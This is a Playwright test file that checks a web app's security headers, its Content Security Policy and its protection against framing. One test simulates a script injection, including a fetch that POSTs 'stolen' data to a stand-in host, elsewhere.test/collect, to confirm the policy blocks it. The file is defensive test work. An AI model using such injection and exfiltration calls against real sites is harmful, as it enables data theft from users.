import { expect, expectOk, test } from './fixtures';
import { appUrl, openApp, sandboxUrl } from './harness';
import { expectPolicyViolations } from './journal';
import { storedAuthEntry, withScreenshot } from './steps';

const launched = {
  'persist:redux': storedAuthEntry({ accessToken: null, user: null, launched: true }),
};

// Another site: Chromium asks a route for it, nothing leaves the machine.
const elsewhere = 'http://elsewhere.test';

test.describe("the web build's policy", () => {
  test('is sent with every answer, and the page carries its own content policy', async () => {
    const index = await fetch(appUrl);
    const html = await index.text();
    const script = /<script src="([^"]+)"/.exec(html)?.[1];
    expectOk(script, 'the page loads no script file');
    for (const path of ['/', '/fetch-organization/org-103', script, '/embed.html', '/_expo/x.js']) {
      const answer = await fetch(new URL(path, appUrl));
      expect(answer.headers.get('x-content-type-options'), path).toBe('nosniff');
      expect(answer.headers.get('x-frame-options'), path).toBe('SAMEORIGIN');
      expect(answer.headers.get('content-security-policy'), path).toBe("frame-ancestors 'self'");
      expect(answer.headers.get('referrer-policy'), path).toBeTruthy();
    }

    const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1];
    expectOk(policy, 'the page has no content policy');
    const directives = new Map(
      policy
        .replace(/&#39;|&apos;/g, "'")
        .split(';')
        .map((part) => part.trim().split(/\s+/))
        .map(([name, ...values]) => [name, values]),
    );
    expect(directives.get('script-src')).toStrictEqual(["'self'"]);
    expect(directives.get('object-src')).toStrictEqual(["'none'"]);
    expect(
      directives.get('connect-src')?.includes(new URL(sandboxUrl).origin),
      policy,
    ).toBeTruthy();
    expect(html, 'the page holds an inline script').not.toMatch(/<script(?![^>]*\ssrc=)[^>]*>/);
  });

  test('refuses scripts and requests an injection would make', async () => {
    const { page, close } = await openApp({ localStorage: launched });
    try {
      expectPolicyViolations(page);
      await withScreenshot(page, 'policy-injection', async () => {
        await page.getByRole('button', { name: 'Цэс нээх' }).waitFor();
        const refusals = await page.evaluate(
          async ({ foreignScript, foreignRequest }) => {
            const refused: string[] = [];
            document.addEventListener('securitypolicyviolation', (event) =>
              refused.push(`${event.effectiveDirective} ${event.blockedURI}`),
            );
            const inline = document.createElement('script');
            inline.textContent = 'window.__injected = "inline"';
            document.head.appendChild(inline);
            const foreign = document.createElement('script');
            foreign.src = foreignScript;
            document.head.appendChild(foreign);
            await fetch(foreignRequest, { method: 'POST', body: 'stolen' }).catch(() => null);
            const embedded = document.createElement('object');
            embedded.data = foreignScript;
            document.body.appendChild(embedded);
            await new Promise((resolve) => setTimeout(resolve, 500));
            const ran = (window as { __injected?: string }).__injected ?? null;
            return { refused, ran };
          },
          {
            foreignScript: `${sandboxUrl}/sandbox/health?script`,
            foreignRequest: `${elsewhere}/collect`,
          },
        );
        expect(refusals.ran, 'an injected inline script ran').toBe(null);
        for (const expected of [
          'script-src-elem inline',
          `script-src-elem ${sandboxUrl}/sandbox/health?script`,
          `connect-src ${elsewhere}/collect`,
          // Chromium names only the origin of a refused plugin.
          `object-src ${new URL(sandboxUrl).origin}`,
        ])
          expect(
            refusals.refused.includes(expected),
            `${expected}: ${refusals.refused}`,
          ).toBeTruthy();
      });
    } finally {
      await close();
    }
  });

  test('cannot be framed by another site', async () => {
    const { page, close } = await openApp({ localStorage: launched });
    try {
      expectPolicyViolations(page);
      await withScreenshot(page, 'policy-framed', async () => {
        // Another origin on this machine: the sandbox's (a page from the internet may not frame a
        // local one at all, whatever its policy).
        await page.goto(new URL('/sandbox/health', sandboxUrl).toString());
        const refusal = page.waitForEvent('console', {
          predicate: (message) => /frame-ancestors/.test(message.text()),
        });
        await page.evaluate((src) => {
          const frame = document.createElement('iframe');
          frame.src = src;
          document.body.appendChild(frame);
        }, `${appUrl}/`);
        await refusal;
        const framed = page.frames().find((frame) => frame !== page.mainFrame());
        expectOk(framed, 'no frame');
        const root = await framed
          .evaluate(() => document.getElementById('root') !== null)
          .catch(() => false);
        expect(root, `the app drew inside another site (${framed.url()})`).toBe(false);
      });
    } finally {
      await close();
    }
  });
});
